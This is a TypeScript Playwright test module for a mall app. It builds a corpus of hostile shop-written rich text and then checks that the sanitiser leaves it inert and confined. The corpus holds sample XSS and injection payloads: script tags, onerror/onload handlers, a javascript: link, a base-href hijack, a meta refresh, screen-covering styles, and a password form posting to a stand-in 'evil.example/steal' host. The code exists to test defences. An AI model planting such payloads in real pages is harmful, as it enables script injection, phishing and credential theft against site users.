/*
 * Builds rich text full of intrusive markup and measures in the live page what became of it. The
 * corpus embeds one picture of the mall's own, and its inline scripts set window.__payloadRan,
 * which expectInert reads back. The request block has to be on the context before the page loads,
 * because it cannot catch earlier requests. Both expectations gather plain data inside the page
 * from the .rich-text box and judge it afterwards in the test process.
 */
import type { BrowserContext, Page } from 'playwright-core';
import { withDatabase } from './account';
import { check } from './journey';
import type { MallServer } from './server';

// Shop-written rich text as an attacker would write it, and the checks that it stayed harmless.

const EVIL = 'https://evil.example';

/** The marker text of the harmless paragraph every corpus carries. */
export const SAFE_TEXT = '这一段是正常的商品介绍。';

/**
 * Each script route writes its own word to the flag, so a failure such as "the payload ran (svg)"
 * names the fragment responsible. The picture address goes unescaped into a quoted attribute and
 * must not contain a double quote.
 */
export function hostileCorpus(ownPicture: string): string {
  return [
    `<div style="position:fixed;inset:0;z-index:2147483647;background:red" id="app" class="detail-bar screen-bar">盖住整个屏幕</div>`,
    `<p style="position:absolute;top:-400px;left:0;width:100vw;height:400px;background:blue">移到标题栏上</p>`,
    `<p style="transform:translateY(-300px) scale(5)">放大上移</p>`,
    `<p>${SAFE_TEXT}</p>`,
    `<img src="${ownPicture}" alt="own">`,
    `<img src="${EVIL}/pixel.gif?u=1" onerror="window.__payloadRan='img'">`,
    `<img src="x" srcset="${EVIL}/2x.png 2x">`,
    `<a href="${EVIL}/phish">外部链接</a>`,
    `<svg width="3000" height="3000" onload="window.__payloadRan='svg'"><rect width="3000" height="3000" fill="red"/><image href="${EVIL}/svg.png"/></svg>`,
    `<base href="${EVIL}/">`,
    `<meta http-equiv="refresh" content="0;url=${EVIL}/">`,
    `<style>body{display:none!important} .detail-bar{display:none}</style>`,
    `<link rel="stylesheet" href="${EVIL}/x.css">`,
    `<table width="4000" background="${EVIL}/bg.png"><tbody><tr><td>宽表格</td></tr></tbody></table>`,
    `<pre>${'很长的一行没有空格'.repeat(40)}</pre>`,
    `<video src="${EVIL}/v.mp4" poster="${EVIL}/poster.png" autoplay></video>`,
    `<iframe src="${EVIL}/frame"></iframe>`,
    `<form action="${EVIL}/steal"><input name="pw" autofocus onfocus="window.__payloadRan='focus'"></form>`,
    `<object data="${EVIL}/x.swf"></object>`,
    `<math><mi xlink:href="javascript:window.__payloadRan='math'">x</mi></math>`,
    `<script>window.__payloadRan='script'</script>`,
  ].join('\n');
}

/** Name of a picture the server stored: the mall's own, so the corpus has one that must stay. */
export async function ownPictureUrl(server: MallServer): Promise<string> {
  // Ordering by id makes the choice repeatable, and an empty uploads table throws. The /uploads/
  // part of the resulting address is what expectInert later recognises as the mall's own.
  const row = await withDatabase(server, (db) => db.selectFrom('uploads').select('stored_name').orderBy('id').limit(1).executeTakeFirstOrThrow());
  return `${server.url}/uploads/${row.stored_name}`;
}

/** Every request the page makes outside the mall's server is aborted and kept. */
export async function blockOutside(context: BrowserContext, server: MallServer): Promise<string[]> {
  // The caller receives this same array while it is still empty; the handler below keeps adding to
  // it, so read it only after the page has settled.
  const outside: string[] = [];
  const own = new URL(server.url).origin;
  // Origins include the port, so another port on the same host counts as outside. A data: address
  // has the origin "null" and would be blocked without its exemption.
  await context.route(
    (url) => url.origin !== own && url.protocol !== 'data:' && url.protocol !== 'blob:',
    (route) => {
      outside.push(route.request().url());
      return route.abort();
    },
  );
  return outside;
}

/**
 * The rich-text box holds everything it shows: no descendant's box reaches outside it, and the
 * app's own controls (`guards`) are what a tap at their centre hits.
 */
export async function expectConfined(page: Page, guards: string[]): Promise<void> {
  // This callback runs in the browser and cannot see variables of this module, so the selectors
  // are passed in and only serialisable values come back.
  const found = await page.evaluate((selectors) => {
    const box = document.querySelector('.rich-text');
    if (!box) return { missing: true, outside: [], covered: [], absent: [] };
    const b = box.getBoundingClientRect();
    // Rectangles include transforms but ignore clipping, so content cut off by a scrolling parent
    // still counts as outside. One pixel is allowed for rounding: with the box's left edge at 16,
    // an element at 15 passes and one at 14 is reported.
    const outside = [...box.querySelectorAll('*')]
      .map((el) => ({ el, r: el.getBoundingClientRect() }))
      .filter(({ r }) => r.width > 0 && r.height > 0)
      .filter(({ r }) => r.left < b.left - 1 || r.top < b.top - 1 || r.right > b.right + 1 || r.bottom > b.bottom + 1)
      .map(({ el, r }) => `${el.tagName.toLowerCase()} ${Math.round(r.left)},${Math.round(r.top)} ${Math.round(r.width)}x${Math.round(r.height)}`);
    const covered: string[] = [];
    const absent: string[] = [];
    for (const sel of selectors) {
      const own = document.querySelector(sel);
      if (!own) {
        absent.push(sel);
        continue;
      }
      const r = own.getBoundingClientRect();
      // Both calls use viewport coordinates: a control at left 0, top 700, sized 100 by 50, is
      // probed at (50, 725). A point outside the viewport gives null and counts as covered, so the
      // guards must be scrolled into view. Hitting a child of the control, such as its icon, is
      // accepted.
      const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
      if (!hit || !own.contains(hit)) covered.push(`${sel} is under ${hit?.tagName.toLowerCase()}.${hit?.className}`);
    }
    return { missing: false, outside, covered, absent };
  }, guards);
  check(!found.missing, 'the rich-text box is not on the screen');
  check(found.absent.length === 0, `the screen lacks ${found.absent.join(', ')}`);
  check(found.outside.length === 0, `elements leave the rich-text box: ${found.outside.join(' ; ')}`);
  check(found.covered.length === 0, `rich text covers the app: ${found.covered.join(' ; ')}`);
}

/** Nothing of the payload ran and none of its dangerous parts is in the page. */
export async function expectInert(page: Page, dialogs: string[]): Promise<void> {
  const found = await page.evaluate(() => {
    const box = document.querySelector('.rich-text');
    // The selector looks at descendants, so the box may carry a class itself while nothing inside
    // it may. A base element is sought in the whole document because it would redirect relative
    // addresses everywhere. Picture sources are read as resolved addresses, so src="x" becomes a
    // full address without /uploads/ and counts as outside. With no box the lists are empty, and
    // it is expectConfined that insists on the box being there.
    return {
      ran: (window as unknown as { __payloadRan?: string }).__payloadRan ?? null,
      inBox: box
        ? [...box.querySelectorAll('script,style,link,meta,base,svg,math,iframe,form,input,object,video,[style],[id],[class]')].map((e) => e.tagName)
        : [],
      bases: document.querySelectorAll('base').length,
      outsidePictures: box ? [...box.querySelectorAll('img')].filter((i) => !i.src.includes('/uploads/')).length : 0,
    };
  });
  check(found.ran === null, `the payload ran (${found.ran})`);
  check(dialogs.length === 0, `a dialog appeared: ${dialogs.join(' | ')}`);
  check(found.inBox.length === 0, `the rich text kept ${found.inBox.join(', ')}`);
  check(found.bases === 0, 'a <base> element is in the page');
  check(found.outsidePictures === 0, 'an outside picture is in the rich text');
}
